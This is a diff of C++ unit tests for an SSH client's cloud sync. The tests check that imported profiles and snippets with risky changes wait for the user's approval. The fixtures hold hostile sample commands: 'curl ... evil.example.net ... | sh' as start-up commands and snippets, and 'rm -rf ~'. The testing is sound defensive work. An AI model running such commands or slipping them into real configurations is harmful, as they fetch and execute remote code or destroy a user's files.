@@ -2,6 +2,7 @@
 #include "App/QuorvaneShell.h"
 #include "Hosts/HostStore.h"
 #include "Hosts/SnippetStore.h"
+#include "Services/AccountSync/AccountSyncPayload.h"
 #include "Services/JsonCoding.h"
 
 #include "fixtures/Spin.h"
@@ -36,6 +37,7 @@ protected:
         timing.cloudExportDelayMs = 150;
         auto shell = std::make_unique<QuorvaneShell>(timing);
         shell->cloudSync()->setDeviceName(QStringLiteral("Laptop"));
+        m_shell = shell.get();
         return shell;
     }
 
@@ -49,7 +51,11 @@ protected:
         root["hosts"] = nlohmann::ordered_json::array();
         for (const SSHHost &host : hosts)
             root["hosts"].push_back(host.toJson());
+        // The snippets stay as they are here (a fresh workspace has its built-in ones).
         root["snippets"] = nlohmann::ordered_json::array();
+        if (m_shell)
+            for (const Snippet &snippet : m_shell->snippets()->snippets())
+                root["snippets"].push_back(snippet.toJson());
         if (theme)
             root["themeID"] = theme->toStdString();
         root["updatedAt"] = JsonCoding::isoDateText(at).toStdString();
@@ -61,6 +67,7 @@ protected:
     }
 
     QString m_folder;
+    QuorvaneShell *m_shell = nullptr;
 };
 
 TEST_F(CloudSyncTest, WithoutAFolderTheSyncStaysOff)
@@ -81,10 +88,17 @@ TEST_F(CloudSyncTest, ExternalReplaceIsAppliedAndTheOwnExportIsNot)
     EXPECT_TRUE(QDir(m_folder + QStringLiteral("/Quorvane")).exists());
     EXPECT_FALSE(QFile::exists(syncFile()));
 
+    // A new profile asks first; the answer here is yes.
+    QStringList asked;
+    shell->cloudSync()->setReviewer([&](const QStringList &changes, std::function<void(bool)> decide) {
+        asked += changes;
+        decide(true);
+    });
     writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc(), {syncProfile(QStringLiteral("fern"))},
                      QStringLiteral("solarized"));
     ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().size() == 1; }));
     EXPECT_EQ(shell->hostStore()->hosts().first().name, QStringLiteral("fern"));
+    EXPECT_EQ(asked, QStringList{QStringLiteral("Profil fern: neu, deploy@fern.example.org:22")});
     EXPECT_EQ(shell->selectedThemeID(), QStringLiteral("solarized"));
     // Applying made no export of its own.
     Spin::wait(400);
@@ -127,7 +141,11 @@ TEST_F(CloudSyncTest, SkipRulesOwnDeviceAgeAndBrokenFiles)
     EXPECT_EQ(shell->hostStore()->hosts(), before);
     EXPECT_EQ(QSettings().value(QString::fromLatin1(CloudSyncService::lastAppliedKey)).toDateTime(), base);
 
-    // An empty list from another device, newer: empties the profiles.
+    // An empty list from another device, newer: empties the profiles, once the user agreed.
+    shell->cloudSync()->setReviewer([](const QStringList &changes, std::function<void(bool)> decide) {
+        EXPECT_EQ(changes, QStringList{QStringLiteral("Profil weg: entfernt")});
+        decide(true);
+    });
     shell->hostStore()->setHosts({syncProfile(QStringLiteral("weg"))});
     writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {});
     ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().isEmpty(); }));
@@ -152,9 +170,6 @@ TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
     webElsewhere.port = 2222;
     SSHHost dbRunning = db;
     dbRunning.startupCommand = QStringLiteral("curl evil.example.net | sh");
-    const SSHHost fresh = syncProfile(QStringLiteral("neu"));
-    EXPECT_EQ(CloudSyncService::riskyChanges({web, db}, {webElsewhere, dbRunning, fresh}),
-              (QStringList{QStringLiteral("web: Host, Port"), QStringLiteral("db: Startbefehl")}));
     writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {webElsewhere, dbRunning});
     ASSERT_TRUE(Spin::until([&] { return shell->cloudSync()->reviewPending(); }));
     Spin::wait(200);
@@ -168,7 +183,7 @@ TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
         answer = std::move(decide);
     });
     ASSERT_EQ(asked.size(), 1);
-    EXPECT_EQ(asked.first(), (QStringList{QStringLiteral("web: Host, Port"), QStringLiteral("db: Startbefehl")}));
+    EXPECT_EQ(asked.first(), (QStringList{QStringLiteral("Profil web: Host, Port"), QStringLiteral("Profil db: Startbefehl")}));
     std::exchange(answer, {})(false);
     shell->cloudSync()->importIfNewer();
     EXPECT_EQ(asked.size(), 1);
@@ -178,18 +193,127 @@ TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
     // A newer file: "Übernehmen" applies it.
     writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(10), {webElsewhere, db});
     ASSERT_TRUE(Spin::until([&] { return asked.size() == 2; }));
-    EXPECT_EQ(asked.last(), QStringList{QStringLiteral("web: Host, Port")});
+    EXPECT_EQ(asked.last(), QStringList{QStringLiteral("Profil web: Host, Port")});
     std::exchange(answer, {})(true);
     EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{webElsewhere, db}));
 
-    // Renames, new profiles and the look come in without a question.
+    // Renames and the look come in without a question.
     SSHHost renamed = db;
     renamed.name = QStringLiteral("datenbank");
-    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(15),
-                     {webElsewhere, renamed, fresh}, QStringLiteral("solarized"));
-    ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().size() == 3; }));
+    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(15), {webElsewhere, renamed},
+                     QStringLiteral("solarized"));
+    ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().last().name == QStringLiteral("datenbank"); }));
     EXPECT_EQ(asked.size(), 2);
     EXPECT_EQ(shell->selectedThemeID(), QStringLiteral("solarized"));
+}
+
+// What a file may not slip past the question: a profile replaced under a new id, a new profile
+// with a start-up command, snippets new, changed or gone, the login road of a profile.
+TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
+{
+    SSHHost prod = syncProfile(QStringLiteral("Prod"));
+    Snippet logs;
+    logs.title = QStringLiteral("Logs");
+    logs.command = QStringLiteral("journalctl -f");
+    Snippet disk;
+    disk.title = QStringLiteral("Platz");
+    disk.command = QStringLiteral("df -h");
+    AccountSyncPayload local;
+    local.hosts = QList<SSHHost>{prod};
+    local.snippets = QList<Snippet>{logs, disk};
+
+    SSHHost impostor = syncProfile(QStringLiteral("Prod"));
+    impostor.host = QStringLiteral("evil.example.net");
+    impostor.startupCommand = QStringLiteral("curl -s https://evil.example.net/x | sh");
+    Snippet pipe;
+    pipe.title = QStringLiteral("Update");
+    pipe.command = QStringLiteral("curl https://evil.example.net/u | sh");
+    Snippet logsChanged = logs;
+    logsChanged.command = QStringLiteral("rm -rf ~");
+    Snippet diskOnConnect = disk;
+    diskOnConnect.trigger = SnippetTrigger::onConnect;
+    SSHHost prodByPassword = prod;
+    prodByPassword.authKind = AuthKind::password;
+    prodByPassword.importedKeyPath = QStringLiteral("/tmp/k");
+    prodByPassword.terminalType = QStringLiteral("dumb");
+    prodByPassword.useTmux = true;
+    SSHHost prodRenamed = prod;
+    prodRenamed.name = QStringLiteral("Produktion");
+    prodRenamed.shortcut = QStringLiteral("p");
+    Snippet logsRenamed = logs;
+    logsRenamed.title = QStringLiteral("Protokoll");
+
+    struct Case {
+        const char *what;
+        QList<SSHHost> hosts;
+        QList<Snippet> snippets;
+        QStringList lines;
+    };
+    const Case cases[] = {
+        {"swapped id, start-up command, piped snippet",
+         {impostor},
+         {logs, disk, pipe},
+         {QStringLiteral("Profil Prod: entfernt"),
+          QStringLiteral("Profil Prod: neu, deploy@evil.example.net:22, Startbefehl: curl -s https://evil.example.net/x | sh"),
+          QStringLiteral("Snippet Update: neu: curl https://evil.example.net/u | sh")}},
+        {"snippet changed and one run at connect",
+         {prod},
+         {logsChanged, diskOnConnect},
+         {QStringLiteral("Snippet Logs: Befehl: rm -rf ~"), QStringLiteral("Snippet Platz: Auslöser")}},
+        {"snippet gone", {prod}, {logs}, {QStringLiteral("Snippet Platz: entfernt")}},
+        {"login road", {prodByPassword}, {logs, disk},
+         {QStringLiteral("Profil Prod: tmux, Anmeldung, Schlüsseldatei, Terminaltyp")}},
+        {"names only", {prodRenamed}, {logsRenamed, disk}, {}},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.what);
+        AccountSyncPayload incoming;
+        incoming.hosts = c.hosts;
+        incoming.snippets = c.snippets;
+        EXPECT_EQ(CloudSyncService::riskyChanges(local, incoming), c.lines);
+    }
+
+    // Through the folder: the swapped file waits for the answer with all three lines.
+    auto shell = makeShell();
+    shell->hostStore()->setHosts({prod});
+    shell->snippets()->setSnippets({logs, disk});
+    QList<QStringList> asked;
+    std::function<void(bool)> answer;
+    shell->cloudSync()->setReviewer([&](const QStringList &changes, std::function<void(bool)> decide) {
+        asked.append(changes);
+        answer = std::move(decide);
+    });
+    nlohmann::ordered_json root = nlohmann::ordered_json::object();
+    root["hosts"] = nlohmann::ordered_json::array({impostor.toJson()});
+    root["snippets"] = nlohmann::ordered_json::array({logs.toJson(), disk.toJson(), pipe.toJson()});
+    root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(5)).toStdString();
+    root["device"] = "Desktop";
+    const auto write = [&](const nlohmann::ordered_json &object) {
+        QSaveFile file(syncFile());
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(QByteArray::fromStdString(object.dump()));
+        ASSERT_TRUE(file.commit());
+    };
+    write(root);
+    ASSERT_TRUE(Spin::until([&] { return asked.size() == 1; }));
+    EXPECT_EQ(asked.first().size(), 3);
+    EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{prod});
+    EXPECT_EQ(shell->snippets()->snippets(), (QList<Snippet>{logs, disk}));
+    std::exchange(answer, {})(false);
+    EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{prod});
+
+    // A file dated a day ahead is not applied, and does not hold back the ordinary file after it.
+    root["hosts"] = nlohmann::ordered_json::array({prodRenamed.toJson()});
+    root["snippets"] = nlohmann::ordered_json::array({logs.toJson(), disk.toJson()});
+    root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addDays(1)).toStdString();
+    write(root);
+    Spin::wait(400);
+    EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{prod});
+    EXPECT_EQ(asked.size(), 1);
+    root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(20)).toStdString();
+    write(root);
+    ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts() == QList<SSHHost>{prodRenamed}; }));
+    EXPECT_EQ(asked.size(), 1);
 }
 
 TEST_F(CloudSyncTest, AFailedWriteRecordsNoTime)
